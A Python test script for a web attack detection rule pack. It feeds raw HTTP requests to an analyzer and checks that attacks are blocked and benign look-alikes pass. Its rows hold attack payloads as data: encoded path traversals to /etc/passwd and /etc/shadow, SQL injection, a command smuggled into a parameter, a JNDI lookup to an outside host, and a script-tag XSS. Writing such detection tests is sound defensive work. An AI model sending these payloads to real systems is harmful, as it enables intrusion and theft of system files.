#!/usr/bin/env python3
"""The sample rule pack through examples/analyze: encoded attacks that must
be blocked next to benign look-alikes and API bodies that must pass.

    rule_pack_test.py ANALYZE RULES

Each row is one raw request; the test writes them into a temporary
directory, runs analyze once over it and compares every verdict (and, for
blocked rows, the attack type) with the row's.
"""

import json
import os
import shutil
import subprocess
import sys
import tempfile


def get(query, headers=""):
    return ("GET /app/view?%s HTTP/1.1\r\nHost: shop.example\r\n%s\r\n" % (query, headers)).encode()


def post(ctype, body, headers=""):
    data = body.encode()
    return ("POST /api/v2/orders HTTP/1.1\r\nHost: shop.example\r\n%sContent-Type: %s\r\n"
            "Content-Length: %d\r\n\r\n" % (headers, ctype, len(data))).encode() + data


BROWSER = ("User-Agent: Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0\r\n"
           "Accept: text/html,application/xhtml+xml,application/xml;q=0.9,image/avif,image/webp,*/*;q=0.8\r\n"
           "Accept-Language: en-US,en;q=0.5\r\nAccept-Encoding: gzip, deflate, br\r\n"
           "Referer: https://shop.example/app/list?sort=date&type=all\r\n"
           "Cookie: _ga=GA1.2.1234567890.1700000000; sessionid=8f14e45fceea167a5a36dedd4bea2543; "
           "theme=dark; id=42; cart=%7B%22items%22%3A3%7D\r\n")

ORDER = {"order": {"id": 12345, "date": "2026-12-17", "time": "10:30", "user": "jsmith", "type": "retail",
                   "sort": "asc", "file": "invoice-12345.pdf", "status": "paid", "items": [
                       {"id": 1, "sku": "A-100", "qty": 2, "name": "blue cat mug", "ls": "front"},
                       {"id": 2, "sku": "B-200", "qty": 1, "name": "travel mask", "cat": "home"}],
                   "note": "please leave it at the door; ring twice"}}
ORDER_LONG = dict(ORDER, history=[{"id": i, "date": "2026-11-%02d" % (i % 28 + 1), "time": "0%d:00" % (i % 10),
                                   "user": "clerk%d" % i, "type": "update", "note": "moved to shelf %d" % i}
                                  for i in range(80)])

XML_ORDER = ('<?xml version="1.0" encoding="UTF-8"?><order id="12345"><date>2026-12-17</date><time>10:30</time>'
             '<user>jsmith</user><type>retail</type><sort>asc</sort><file>invoice-12345.pdf</file>'
             '<items><item id="1"><sku>A-100</sku><ls>front</ls><cat>home</cat></item></items>'
             '<note>please leave it at the door; ring twice</note></order>')

# (name, request, expected verdict, expected attack type or None)
ROWS = [
    # encodings of a traversal, each blocked
    ("double percent", get("page=%252e%252e%252f%252e%252e%252fetc%252fpasswd"), "block", "ptrav"),
    ("triple percent", get("page=%25252e%25252e%25252f%25252e%25252e%25252fetc%25252fpasswd"), "block", "ptrav"),
    ("overlong dots and slashes", get("page=%c0%ae%c0%ae%c0%af%c0%ae%c0%ae%c0%afetc%c0%afpasswd"), "block",
     "ptrav"),
    ("%u escapes", get("page=..%u2215..%u2215..%u2215windows%u2215win.ini"), "block", "ptrav"),
    ("full-width %u dots", get("page=%uff0e%uff0e%u2215%uff0e%uff0e%u2215etc%u2215passwd"), "block", "ptrav"),
    ("backslash separators", get("page=..%5c..%5c..%5cboot.ini"), "block", "ptrav"),
    ("mixed case escapes", get("page=%2E%2e%2F%2e%2E%2fEtC%2fPaSsWd"), "block", "ptrav"),
    ("0x escapes", get("page=0x2e0x2e0x2f0x2e0x2e0x2fetc0x2fpasswd"), "block", "ptrav"),
    ("double percent in a form", post("application/x-www-form-urlencoded", "doc=..%252f..%252f..%252fetc%252fshadow"),
     "block", "ptrav"),
    ("encoded traversal in a JSON value", post("application/json", '{"doc":"..%2f..%2f..%2fetc%2fpasswd"}'), "block",
     "ptrav"),
    # other attack shapes of the pack
    ("tautology after a quote", get("user=x%27%20or%201%3D1--%20"), "block", "sqli"),
    ("stacked time delay", get("id=1%3Bwaitfor%20delay%20%270%3A0%3A5%27--"), "block", "sqli"),
    ("command after a quote", get("host=x%27%3Bid%3B%27"), "block", "rce"),
    ("directory lookup in a header", get("q=1", "X-Api-Version: ${jndi:ldap://198.51.100.7/a}\r\n"), "block", "rce"),
    ("script tag", get("q=%3Cscript%3Ealert(1)%3C%2Fscript%3E"), "block", "xss"),
    # benign look-alikes, each passed
    ("../ inside a benign relative link", get("next=%2Fstatic%2Fcss%2F..%2Fimg%2Flogo.png"), "pass", None),
    ("select in a sentence", get("q=you%20may%20select%20several%20sizes"), "pass", None),
    ("1' as a measurement", get("len=1%27%206%22"), "pass", None),
    ("dots in a version", get("v=2.1.0&file=report..final.pdf"), "pass", None),
    ("a quoted word and a choice", get("q=the%20%27red%27%20or%20the%20blue%20one"), "pass", None),
    ("a price and a date", get("price=12.50&from=2026-12-01&to=2026-12-31"), "pass", None),
    # benign bodies and browser heads with the key names of real APIs
    ("JSON order", post("application/json", json.dumps(ORDER)), "pass", None),
    ("10 KB JSON order", post("application/json", json.dumps(ORDER_LONG)), "pass", None),
    ("JSON array of members", post("application/json", json.dumps([ORDER["order"]["items"], {"ls": "kitchen"}])), "pass",
     None),
    ("XML order", post("application/xml", XML_ORDER), "pass", None),
    ("form with command-like names",
     post("application/x-www-form-urlencoded", "id=7&date=2026-12-17&time=10%3A30&sort=name&type=pdf&user=jsmith"
          "&file=a.pdf&ls=1&cat=books"), "pass", None),
    ("multipart form",
     post("multipart/form-data; boundary=XyZ", "--XyZ\r\nContent-Disposition: form-data; name=\"id\"\r\n\r\n17\r\n"
          "--XyZ\r\nContent-Disposition: form-data; name=\"cat\"\r\n\r\nbooks\r\n--XyZ--\r\n"), "pass", None),
    ("browser head", get("sort=date&type=all&date=today", BROWSER), "pass", None),
]


def main():
    if len(sys.argv) != 3:
        print("usage: rule_pack_test.py ANALYZE RULES", file=sys.stderr)
        return 2
    analyze, rules = sys.argv[1:]
    work = tempfile.mkdtemp(prefix="rule_pack_test.")
    try:
        for n, (_, data, _, _) in enumerate(ROWS):
            with open(os.path.join(work, "%03d" % n), "wb") as f:
                f.write(data)
        p = subprocess.run([analyze, rules, work], capture_output=True, text=True)
    finally:
        shutil.rmtree(work, ignore_errors=True)
    got = {}
    for line in p.stdout.splitlines():
        f = line.split()
        if len(f) >= 3:
            got[int(f[1])] = (f[0], f[2])
    passed = failed = 0
    for n, (name, _, verdict, attack) in enumerate(ROWS):
        v, types = got.get(n, ("missing", "-"))
        ok = v == verdict and (attack is None or attack in types.split(","))
        if ok:
            passed += 1
        else:
            failed += 1
            print("FAIL %s: %s %s (expected %s %s)" % (name, v, types, verdict, attack or ""))
    if p.returncode != 0:
        print(p.stderr)
        failed += 1
    print("%d passed, %d failed" % (passed, failed))
    return 0 if failed == 0 else 1


if __name__ == "__main__":
    sys.exit(main())
